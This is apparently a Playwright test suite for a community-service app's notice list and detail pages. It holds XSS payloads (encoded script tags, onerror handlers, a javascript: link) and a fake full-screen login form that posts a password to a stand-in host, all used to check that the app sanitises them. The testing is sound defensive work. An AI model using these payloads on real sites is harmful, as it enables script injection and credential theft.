import type { Page } from '@playwright/test'
import { test, expect, provokes, topRoute, screen, waitForRequest } from './fixtures'
import { demo } from '../standin/demo'
import type { Handler, Standin, StandinRequest } from '../standin/core'

async function openNoticesTab(page: Page, baseURL: string, account = '13800000001', role = 'SQGJ', tab = '消息') {
  await page.goto(baseURL)
  await expect.poll(() => topRoute(page)).toBe('pages/login')
  await screen(page).getByPlaceholder('请输入账号').fill(account)
  await screen(page).getByPlaceholder('请输入密码').fill('123456')
  await screen(page).getByRole('button', { name: '登录', exact: true }).click()
  await expect.poll(() => topRoute(page)).toBe(`pages/HomePage/${role}HomePage`)
  await screen(page).locator('.q-tabbar-item', { hasText: tab }).click()
}
const openStewardNotices = (page: Page, baseURL: string) => openNoticesTab(page, baseURL)
const rows = (page: Page) => screen(page).locator('.notice-row .notice-row-title')
// the steward's dashboard, the shell's first tab, sends paged queries of its own
const isNoticeList = (r: StandinRequest) => /qt_Notice/.test(String(r.body?.TableName ?? ''))
const noticeLists = (standin: Standin) => standin.sent('DevApi/getCommonPages').filter(isNoticeList)

/** The steward's only notice, with this content: the stand-in answers its list and its detail with it
 *  (the test puts the demo back with `standin.reset(demo)`). */
function onlyNotice(standin: Standin, id: number, Title: string, Content: string): void {
  const row = {
    id,
    Guid: `6e07a1c2-0000-4000-8000-0000000bad${String(id).padStart(2, '0')}`,
    Title,
    AddTime: '2024-03-02 08:00:00',
    Department: '幸福社区服务中心',
    Author: '运营管理员',
    Content,
  }
  const handlers: Handler[] = [
    { endpoint: 'DevApi/getCommonPages', match: isNoticeList, reply: () => ({ dataReader: [row], recordCount: 1 }) },
    { endpoint: 'DevApi/getCommonList', match: (r) => r.body?.TableName === 'qt_Notice', reply: () => [row] },
  ]
  standin.reset({ ...demo, handlers: [...handlers, ...demo.handlers] })
}

test.describe('notices', () => {
  test('a steward sees the notices its filter selects, searches, reads a notice with pictures and comes back to the same list', async ({
    page,
    standin,
    baseURL,
  }) => {
    await openStewardNotices(page, baseURL)
    await expect(screen(page).locator('.q-titlenview-title')).toHaveText('消息')
    // the stand-in runs the filter on its tables: the steward's code, its addressed notice and its
    // service area's notice; not the service staff's, another corporation's or a role-73 author's
    await expect(rows(page)).toHaveText([
      '社区花园开放日活动安排',
      '关于开展老人季度健康随访的通知',
      '请核对本月服务记录',
      '本周服务中心例会',
      '慢病随访表填写说明',
      '平台系统升级公告',
      '春节期间值班安排',
    ])
    const first = await waitForRequest(standin, 'DevApi/getCommonPages', isNoticeList)
    expect(first.body).toMatchObject({ FieldList: '*', PreKey: 'id', WhereStr: '', OrderStr: 'id desc', pageNumber: 1, PageSize: 15 })
    expect(first.body.TableName).toMatch(
      /^select \* from qt_Notice where AuthorID in \(select userid from base_corproleuser where corproleid not in \(73,12\)\) and corpid='7' and /,
    )

    // every keystroke searches
    await screen(page).getByPlaceholder('关键字').pressSequentially('花园')
    await expect(rows(page)).toHaveText(['社区花园开放日活动安排'])
    const searches = noticeLists(standin).map((r) => r.body.WhereStr)
    expect(searches).toEqual(['', "Title like '%花%'", "Title like '%花园%'"])

    await rows(page).first().click()
    await expect.poll(() => topRoute(page)).toBe('pages/SQGJ/information/infomationC')
    await expect(screen(page).locator('.q-titlebar-title')).toHaveText('通知公告详情')
    await expect(screen(page).locator('.notice-detail-title')).toHaveText('社区花园开放日活动安排')
    await expect(screen(page).getByText('发布部门：幸福社区服务中心')).toBeVisible()
    const detail = await waitForRequest(standin, 'DevApi/getCommonList', (r) => r.body?.TableName === 'qt_Notice')
    expect(detail.body).toEqual({
      TableName: 'qt_Notice',
      FieldList: '*',
      PreKey: 'id',
      WhereStr: "Guid='6e07a1c2-0000-4000-8000-000000000101'",
      OrderStr: 'id desc',
    })

    // the editor's pictures load from the server's absolute address
    const pictures = screen(page).locator('.notice-detail-content img')
    await expect(pictures).toHaveCount(2)
    await expect(pictures.first()).toHaveAttribute('src', `${baseURL.replace(/\/+$/, '')}/UEdit/net/upload/image/20240301/notice-garden.svg`)
    await expect.poll(() => pictures.first().evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBeGreaterThan(0)
    await expect.poll(() => pictures.last().evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBeGreaterThan(0)

    const listRequests = noticeLists(standin).length
    await screen(page).getByRole('button', { name: '返回' }).click()
    await expect.poll(() => topRoute(page)).toBe('pages/HomePage/SQGJHomePage')
    await expect(screen(page).getByPlaceholder('关键字')).toHaveValue('花园')
    await expect(rows(page)).toHaveText(['社区花园开放日活动安排'])
    expect(noticeLists(standin)).toHaveLength(listRequests)
  })

  test('a hostile notice runs nothing: encoded script, onerror and a javascript: link', async ({ page, standin, baseURL }) => {
    // the hostile pictures point nowhere: they stay broken, their handlers never run
    provokes('broken picture', /\/x$|none\.png$/)
    provokes('http error', /none\.png$/)
    provokes('console error', /none\.png\)$/)
    onlyNotice(
      standin,
      1,
      '含有脚本的通知',
      '&#x3C;script&#x3E;window.__ran=1;alert(1)&#x3C;/script&#x3E;' +
        '<img src="/UEdit/net/upload/none.png" onerror="window.__ran=2;alert(2)">' +
        '&#x3C;img src=x onerror=&#x22;window.__ran=3&#x22;&#x3E;' +
        '<a class="bad" href="javascript:window.__ran=4;alert(4)">点此查看</a><p>正文&#x4E2D;&#x6587;</p>',
    )
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    try {
      await openStewardNotices(page, baseURL)
      await rows(page).first().click()
      await expect(screen(page).locator('.notice-detail-content')).toContainText('正文中文')
      const content = screen(page).locator('.notice-detail-content')
      expect(await content.innerHTML()).not.toMatch(/<script|onerror|javascript:/i)
      await content.locator('a.bad').click()
      await page.waitForTimeout(300)
      expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
      expect(dialogs).toEqual([])
      expect(await topRoute(page)).toBe('pages/SQGJ/information/infomationC')
    } finally {
      standin.reset(demo)
    }
  })

  test('a notice that would cover the screen with a password field stays in its box, and the back button still answers', async ({ page, standin, baseURL }) => {
    onlyNotice(
      standin,
      2,
      '登录状态通知',
      '<div class="cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff;color:#c00">' +
        '<form action="https://elsewhere.example/steal" method="post"><p>登录已过期</p><input type="password" placeholder="请重新输入密码"><button type="submit">确定</button></form></div>' +
        '<style>.q-titlebar{display:none!important}</style><p class="kept" style="color:rgb(0, 128, 0)">正文</p>',
    )
    try {
      await openStewardNotices(page, baseURL)
      await rows(page).first().click()
      const content = screen(page).locator('.notice-detail-content')
      await expect(content).toContainText('正文')
      await expect(page.getByPlaceholder('请重新输入密码')).toHaveCount(0)
      await expect(content.locator('.cover')).toHaveCSS('position', 'static')
      await expect(content.locator('.kept')).toHaveCSS('color', 'rgb(0, 128, 0)')
      const box = (await content.boundingBox())!
      const coverBox = (await content.locator('.cover').boundingBox())!
      expect(coverBox.y).toBeGreaterThanOrEqual(box.y)
      await expect(screen(page).locator('.q-titlebar-title')).toBeVisible()
      // a click that something above the button would take fails here
      await screen(page).getByRole('button', { name: '返回' }).click()
      await expect.poll(() => topRoute(page)).toBe('pages/HomePage/SQGJHomePage')
    } finally {
      standin.reset(demo)
    }
  })

  const roles: [account: string, role: string, tab: string, header: string, first: string, detail: string, line: string][] = [
    ['13800000002', 'FWRY', '消息', '通知公告', '上门服务着装规范', 'pages/FWRY/Information/infomationC', '发布人：运营管理员'],
    ['13800000003', 'SJB', '消息', '消息', '三月份服务项目价格调整说明', 'pages/SJB/information/infomationC', '发布时间：2024-02-27 09:00:00'],
    ['13800000005', 'YSB', '通知', '通知公告', '家庭医生签约服务考核细则', 'pages/YSB/information/more', '发布时间 :2024-02-29 10:10:00'],
    ['13800000006', 'HGZS', '消息', '通知公告', '护理区夜班交接要求', 'pages/HGZS/information/index_details', '发布人：护理部'],
  ]
  for (const [account, role, tab, header, first, detail, line] of roles) {
    test(`${role} reads its notices in its shell`, async ({ page, baseURL }) => {
      await openNoticesTab(page, baseURL, account, role, tab)
      await expect(screen(page).locator('.q-titlenview-title').first()).toHaveText(header)
      await expect(rows(page).first()).toHaveText(first)
      await rows(page).first().click()
      await expect.poll(() => topRoute(page)).toBe(detail)
      await expect(screen(page).locator('.notice-detail-title')).toHaveText(first)
      await expect(screen(page).getByText(line)).toBeVisible()
      await expect(screen(page).locator('.notice-detail-content')).not.toBeEmpty()
    })
  }
})
